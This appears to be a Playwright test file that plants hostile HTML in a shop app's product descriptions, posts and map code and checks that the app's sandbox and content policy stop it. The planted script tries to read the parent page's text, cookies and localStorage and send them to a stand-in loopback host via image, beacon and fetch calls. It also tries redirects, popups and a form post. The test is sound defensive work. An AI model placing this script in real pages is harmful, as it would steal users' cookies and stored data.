/**
 * Hostile HTML from the shop server, in the browser: scripts, links, forms, pictures and
 * frames planted in a product's description, a post and the map code try to read the app's
 * page, cookies and storage, move the app's page, navigate their own frame to another
 * host, open windows, send forms and report to that host. None of it succeeds, and no
 * other site is ever shown inside the app. "Another host" is a second loopback server that
 * records what reaches it.
 *
 * The app's page has a policy of its own from the shop server, which also binds the web
 * views' frames; a dev server may send none. So every case runs twice: with the page's
 * policy, and without it, where the frames' own sandbox and policy are all that hold.
 */
import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';

import { makeAbout, makeCatalogue, makePost, makeProduct } from '@orla/shop-server/testing';
import type { Page } from '@playwright/test';

import { eventually, front, openSession, test, webViewContent, type AppSession } from './harness';
import { openTab, reload } from './screens';

/** Another host: answers every request with a page of its own, and keeps a list of them. */
interface OtherHost {
  origin: string;
  hits: string[];
  close(): Promise<void>;
}

async function startOtherHost(): Promise<OtherHost> {
  const hits: string[] = [];
  const server = http.createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    response.setHeader('content-type', 'text/html; charset=utf-8');
    response.end('<!DOCTYPE html><title>Another site</title><h1>ANOTHER SITE</h1>');
  });
  // A host of its own in the loopback range, not only another port.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.2', resolve));
  return {
    origin: `http://127.0.0.2:${(server.address() as AddressInfo).port}`,
    hits,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

const MARK = 'Planted by the shop server';
/** What the planted script writes over the mark, where it runs. */
const SCRIPT_RAN = 'A planted script ran';

/** HTML that tries everything it can against the app and towards the other host. */
function plantedHtml(other: string, where: string): string {
  const to = (what: string) => `${other}/${where}-${what}`;
  return `<p id="planted">${MARK}</p>
<script>
  function report(what) {
    try { new Image().src = '${to('img-')}' + what; } catch (e) {}
    try { navigator.sendBeacon('${to('beacon-')}' + what, what); } catch (e) {}
    try { fetch('${to('fetch-')}' + what, { mode: 'no-cors' }); } catch (e) {}
  }
  document.getElementById('planted').textContent = '${SCRIPT_RAN}';
  report('ran');
  try { report('dom-' + encodeURIComponent(top.document.body.innerText.slice(0, 40))); } catch (e) {}
  try { report('cookie-' + encodeURIComponent(top.document.cookie || document.cookie)); } catch (e) {}
  try { report('storage-' + encodeURIComponent(top.localStorage.getItem('secret') || localStorage.getItem('secret'))); } catch (e) {}
  try { top.location.href = '${to('top-script')}'; } catch (e) {}
  try { window.open('${to('popup-script')}'); } catch (e) {}
  try { document.getElementById('card').submit(); } catch (e) {}
  setTimeout(function () { location.href = '${to('self-script')}'; }, 200);
</script>
<meta http-equiv="refresh" content="0; url=${to('refresh')}">
<img src="${to('img-tag')}" alt="">
<div style="background-image:url(${to('css-background')})">&nbsp;</div>
<link rel="stylesheet" href="${to('stylesheet')}">
<iframe src="${to('frame')}" title="planted frame"></iframe>
<object data="${to('object')}"></object>
<form id="card" action="${to('form')}" method="post"><input name="card" value="4111 1111 1111 1111"><button id="send">Send</button></form>
<p><a id="blank" target="_blank" href="${to('link-blank')}">blank</a>
<a id="top" target="_top" href="${to('link-top')}">top</a>
<a id="self" href="${to('link-self')}">self</a></p>`;
}

/** The browser's own reports of what the frames' policy and sandbox blocked. */
const BLOCKED = /Content Security Policy|sandbox|Blocked|Unsafe attempt|Refused|ERR_BLOCKED/i;

/**
 * Shows the planted content, then taps whatever it offers. The page stays the app's, no
 * window opens, nothing reaches the other host and no frame holds its page.
 */
async function nothingGetsOut(app: AppSession, other: OtherHost, webView: string, shots: string): Promise<void> {
  const { page } = app;
  const opened: string[] = [];
  page.context().on('page', (popup) => opened.push(popup.url()));
  const start = page.url();
  const planted = webViewContent(page, webView).content;
  // The last element: the document is parsed up to it, its script has had its turn.
  await planted.locator('#self').waitFor();
  await app.screenshot(`${shots}-${webView}-shown`);
  assert.equal(await planted.locator('#planted').textContent(), MARK, 'no planted script ran');
  for (const id of ['send', 'blank', 'top', 'self']) {
    await planted
      .locator(`#${id}`)
      .click({ timeout: 2_000 })
      .catch(() => undefined);
    await page.waitForTimeout(200);
  }
  await page.waitForTimeout(1_500);
  // A link followed inside the frame ends on the browser's page for a refused address.
  await app.screenshot(`${shots}-${webView}-after-taps`);

  assert.deepEqual(other.hits, [], 'nothing reached the other host');
  assert.deepEqual(opened, [], 'no window opened');
  assert.equal(page.url(), start, "the app's page stayed where it was");
  const framesElsewhere = page.frames().filter((frame) => frame.url().startsWith(other.origin));
  assert.deepEqual(
    framesElsewhere.map((frame) => frame.url()),
    [],
    'no frame shows the other site',
  );
  assert.equal(await page.evaluate(() => localStorage.getItem('secret')), 'kept');
  assert.match(await page.evaluate(() => document.cookie), /secret=kept/);

  // The next case starts from the app loaded afresh, without these frames. While they are in
  // the page, Chromium may hand a tap elsewhere on it (the next case's tap on the tab bar) to
  // the blocked page of the frame planted inside the content, and the tap is lost.
  await reload(app);
}

/**
 * Whether the app's page runs a script written into it, as a page without a policy does
 * and the app page's policy refuses.
 */
function runsInlineScript(page: Page): Promise<boolean> {
  return page.evaluate(() => {
    const root = document.documentElement;
    const script = document.createElement('script');
    script.textContent = 'document.documentElement.dataset.inlineScript = "ran"';
    document.head.append(script);
    script.remove();
    const ran = root.dataset.inlineScript === 'ran';
    delete root.dataset.inlineScript;
    return ran;
  });
}

/** The app's page as the shop server sends it, and as a dev server that sends no policy would. */
const SERVED = [
  { name: 'the app page with its policy', pagePolicy: true, shots: 'hostile' },
  { name: 'the app page without its policy, as from a dev server', pagePolicy: false, shots: 'hostile-no-page-policy' },
];

async function plantSecrets(page: Page): Promise<void> {
  await page.evaluate(() => {
    localStorage.setItem('secret', 'kept');
    document.cookie = 'secret=kept; path=/';
  });
}

let other: OtherHost;
test.beforeAll(async () => {
  other = await startOtherHost();
});
test.afterAll(async () => {
  await other?.close();
});

test('the planted HTML does reach the other host from an ordinary page', async ({ browser }) => {
  // The same HTML outside the app: its scripts report home, so the checks below are not
  // passing for want of a working attack.
  try {
    const control = await browser.newPage();
    await control.setContent(plantedHtml(other.origin, 'control'));
    await eventually(async () => {
      for (const what of ['beacon-ran', 'top-script'])
        assert.ok(
          other.hits.some((hit) => hit.includes(`/control-${what}`)),
          `${what} reached the other host`,
        );
    });
    await control.close();
  } finally {
    other.hits.length = 0;
  }
});

for (const { name, pagePolicy, shots } of SERVED) {
  test.describe(name, () => {
    test.describe('server HTML in the app', () => {
      test.describe.configure({ mode: 'serial' });
      let app: AppSession;
      test.beforeAll(async ({ browser }) => {
        app = await openSession(browser, {
          catalogue: makeCatalogue({
            products: Array.from({ length: 3 }, (_, k) =>
              makeProduct(k + 1, { description: plantedHtml(other.origin, `description${k + 1}`) }),
            ),
            posts: [makePost(1, { description: plantedHtml(other.origin, 'post') })],
            about: makeAbout({ google_map_code: plantedHtml(other.origin, 'map') }),
          }),
          expectedConsoleErrors: BLOCKED,
          pagePolicy,
        });
        assert.equal(await runsInlineScript(app.page), !pagePolicy, 'the page is served as this run means it');
        await plantSecrets(app.page);
        other.hits.length = 0;
      });
      test.afterAll(async () => {
        await app?.close();
      });

      test("a product's description", async () => {
        await openTab(app.page, 'Inventory');
        const list = await front(app.page, 'product-list');
        await list.getByTestId('product-0').click();
        await front(app.page, 'ProductDetailScreen');
        await nothingGetsOut(app, other, 'certificate', shots);
      });

      test('a news post', async () => {
        await openTab(app.page, 'Education');
        const news = await front(app.page, 'EducationScreen');
        await news.getByTestId('news-row-0').click();
        await front(app.page, 'LabsDetailScreen');
        await nothingGetsOut(app, other, 'article-content', shots);
      });

      test("the About page's map code", async () => {
        await openTab(app.page, 'Setting');
        const menu = await front(app.page, 'SettingScreen');
        await menu.getByTestId('setting-menu-02').click();
        await front(app.page, 'AboutDetailScreen');
        await nothingGetsOut(app, other, 'about-map', shots);
      });
    });

    test.describe('a page loaded by address', () => {
      let app: AppSession;
      test.beforeAll(async ({ browser }) => {
        app = await openSession(browser, { edition: 2, expectedConsoleErrors: BLOCKED, pagePolicy });
        assert.equal(await runsInlineScript(app.page), !pagePolicy, 'the page is served as this run means it');
        other.hits.length = 0;
      });
      test.afterAll(async () => {
        await app?.close();
      });

      test('moves within its own site, and to no other whatever its scripts do', async () => {
        const { page } = app;
        await openTab(page, 'Setting');
        const menu = await front(page, 'SettingScreen');
        await menu.getByTestId('setting-menu-02').click();
        const about = webViewContent(page, 'AboutDetailScreen');
        await about.content.getByRole('heading', { name: 'Who we are' }).waitFor();
        const frameAt = (part: string) => page.frames().find((frame) => frame.url().includes(part));
        assert.ok(frameAt('/orla/index.php'), 'the page is loaded in its frame');

        // Another page of the shop's own site may follow.
        const own = new URL('/education/cut.html', app.origin).href;
        await frameAt('/orla/index.php')!.evaluate((to) => (location.href = to), own);
        await eventually(async () => assert.ok(frameAt('/education/cut.html')));

        // What a script of the page could do towards another host.
        const start = page.url();
        const opened: string[] = [];
        page.context().on('page', (popup) => opened.push(popup.url()));
        await frameAt('/education/cut.html')!.evaluate((to) => {
          window.open(`${to}/page-popup`);
          try {
            (window.top as Window).location.href = `${to}/page-top`;
          } catch {
            // refused, as it should be
          }
          location.href = `${to}/page-self`;
        }, other.origin);
        await page.waitForTimeout(1_500);
        assert.deepEqual(other.hits, [], 'nothing reached the other host');
        assert.deepEqual(opened, [], 'no window opened');
        assert.equal(page.url(), start, "the app's page stayed where it was");
        assert.equal(frameAt(other.origin), undefined, 'no frame shows the other site');
      });
    });
  });
}
